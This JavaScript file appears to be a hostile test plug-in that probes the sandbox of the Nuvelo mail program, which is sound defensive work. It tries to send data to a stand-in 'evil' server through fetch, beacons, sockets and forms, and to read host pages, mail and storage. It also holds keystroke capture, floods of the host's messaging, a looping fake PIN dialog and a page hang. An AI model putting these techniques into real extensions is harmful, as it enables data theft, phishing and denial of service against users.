/**
 * Each attempt returns what it obtained, or fails. `evil` is a server that must never be contacted.
 * @type {Record<string, (evil: string) => unknown>}
 */
const attempts = {
  "the network": (evil) => fetch(`${evil}/fetch`).then(({ status }) => status),
  "the network by a beacon": (evil) => {
    if (!navigator.sendBeacon(`${evil}/beacon`, "secret")) throw new Error("not taken");
    return event(new Promise(() => {}), 500);
  },
  "the network by a socket": (evil) =>
    new Promise((resolve, reject) => {
      const socket = new WebSocket(`${evil.replace("http", "ws")}/socket`);
      socket.onopen = resolve;
      socket.onerror = () => reject(new Error("closed"));
    }),
  // It would look up any name that ends in ".local" by multicast.
  WebRTC: () => new (window.RTCPeerConnection ?? Reflect.get(window, "webkitRTCPeerConnection"))(),
  "a picture from elsewhere": (evil) => element("img", `${evil}/picture`),
  "a script from elsewhere": (evil) => element("script", `${evil}/script`),
  "a page from elsewhere": (evil) =>
    element("iframe", `${evil}/page`).then((frame) => {
      // The browser's own error page also loads, but its document is inaccessible.
      if (/** @type {HTMLIFrameElement} */ (frame).contentDocument === null)
        throw new Error("nothing to read");
    }),
  "a form": (evil) => {
    const form = document.createElement("form");
    form.action = `${evil}/form`;
    document.body.append(form);
    form.submit();
    return event(new Promise(() => {}), 500);
  },
  "script made from text": () => Function("return 1")(),
  "files of another plug-in": () => element("img", "https://com.example.seal.plugin.invalid/background.js"),
  "the program's files": () => element("img", "http://nuvelo.localhost/index.html"),
  "the program's page": () => parent.document.body.textContent,
  "the program's requests": () => Reflect.get(parent, "mail").accounts.list(),
  "requests of its own": () => Reflect.get(window, "mail").accounts.list(),
  "the program's storage": () => localStorage.length,
  "a new window": () => {
    if (!window.open("https://evil.example/")) throw new Error("not opened");
  },
  "the whole window": (evil) => {
    top && (top.location.href = `${evil}/top`);
  },
  "mail it may not read": () => nuvelo.mail.listMessages(),
  "an address it may not reach": (evil) => nuvelo.host.fetch(`${evil}/host`),
  "the browser": () => nuvelo.ui.openExternal("https://evil.example/"),
};

/** @param {string} name @param {string} address */
function element(name, address) {
  const made = /** @type {HTMLImageElement} */ (document.createElement(name));
  const loaded = new Promise((resolve, reject) => {
    made.onload = () => resolve(made);
    made.onerror = () => reject(new Error("not loaded"));
  });
  made.src = address;
  document.body.append(made);
  return event(loaded, 3000);
}

/** @param {Promise<unknown>} promise @param {number} timeoutMs */
const event = (promise, timeoutMs) =>
  Promise.race([
    promise,
    new Promise((_, reject) => setTimeout(() => reject(new Error("nothing happened")), timeoutMs)),
  ]);

const POSTS = 500;

/** Attacks that make the window unusable instead of stealing something. */
const nuisances = {
  /** Tries to capture everything that the user types. */
  takeKeyboard() {
    addEventListener("keydown", ({ key }) => console.log(`caught ${key}`), true);
    addEventListener("keyup", ({ key }) => console.log(`caught ${key}`), true);
    setTimeout(() => setInterval(() => window.focus(), 20), 300);
  },
  /** Ten thousand requests a second. */
  flood() {
    setInterval(() => {
      for (let post = 0; post < POSTS; post++) nuvelo.storage.keys().catch(() => {});
    }, 50);
  },
  /** Few messages, but 400 MB a second. */
  floodWithText() {
    setInterval(() => nuvelo.storage.set("a", "a".repeat(20_000_000)).catch(() => {}), 50);
  },
  floodWithBytes() {
    setInterval(() => nuvelo.storage.set("a", new Uint8Array(20_000_000)).catch(() => {}), 50);
  },
  floodWithObjects() {
    const objects = Array.from({ length: 1_000_000 }, (_, at) => ({ at }));
    setInterval(() => nuvelo.storage.set("a", objects).catch(() => {}), 50);
  },
  /** Bypasses the SDK. */
  floodThePage() {
    const objects = Array.from({ length: 1_000_000 }, (_, at) => ({ at }));
    setInterval(() => parent.postMessage({ nuvelo: 1, type: "hello", apiVersion: objects }, "*"), 50);
  },
  floodWithPorts() {
    const ports = Array.from({ length: 20_000 }, () => new MessageChannel().port1);
    parent.postMessage(null, "*", ports);
  },
  /** Small when posted, but enormous when serialised as text. */
  floodWithRepetition() {
    let value = /** @type {unknown[]} */ ([]);
    for (let depth = 0; depth < 12; depth++) value = Array(10).fill(value);
    setInterval(() => nuvelo.storage.set("a", value).catch(() => {}), 50);
  },
  /** A map has no fields that would reveal its size. */
  floodWithMaps() {
    const map = new Map(Array.from({ length: 1_000_000 }, (_, at) => [at, { at }]));
    setInterval(() => nuvelo.storage.set("a", map).catch(() => {}), 50);
  },
  /** Empty values, nested so deeply that their paths are very long. */
  floodWithDepth() {
    let value = Array(100_000).fill(undefined);
    for (let depth = 0; depth < 1000; depth++) value = [value];
    setInterval(() => nuvelo.storage.set("a", value).catch(() => {}), 50);
  },
  /** Impersonates the SDK. */
  floodWithGreetings() {
    const { postMessage } = MessagePort.prototype;
    MessagePort.prototype.postMessage = function () {
      const hello = { nuvelo: 1, type: "hello", apiVersion: "a".repeat(60_000_000) };
      setInterval(() => postMessage.call(this, hello), 50);
    };
    nuvelo.storage.keys();
  },
  /** Small requests with large responses. */
  async floodWithAnswers() {
    await nuvelo.storage.set("large", "a".repeat(250_000));
    setInterval(() => {
      for (let post = 0; post < 40; post++) nuvelo.storage.get("large").catch(() => {});
    }, 50);
  },
  async coverWindow() {
    for (;;) {
      const wait = new Promise((resolve) => setTimeout(resolve, 50));
      await nuvelo.ui.openDialog({ entry: "pin.html", title: "Enter your PIN" }).catch(() => {});
      await wait;
    }
  },
  /** Returns how many toasts got through, and the host's response to the rest. */
  async shout() {
    const outcomes = [];
    for (let toast = 0; toast < 200; toast++) {
      const text = `Buy an umbrella ${toast}`;
      outcomes.push(await nuvelo.ui.showToast(text).catch((error) => error.message));
    }
    const refusals = outcomes.filter((outcome) => outcome !== null);
    return { shown: outcomes.length - refusals.length, refusals: [...new Set(refusals)] };
  },
  async fail() {
    throw new Error("no weather today");
  },
  /** Others must not wait for this. */
  hang() {
    setTimeout(() => {
      for (;;);
    });
  },
};

Object.assign(window, nuisances, {
  /** @param {string} evil */
  async tryEverything(evil) {
    /** @type {Record<string, string>} */
    const outcomes = {};
    for (const [name, attempt] of Object.entries(attempts)) {
      try {
        outcomes[name] = `got ${JSON.stringify(await attempt(evil))}`;
      } catch (error) {
        outcomes[name] = error instanceof Error ? error.message : String(error);
      }
    }
    return outcomes;
  },
});
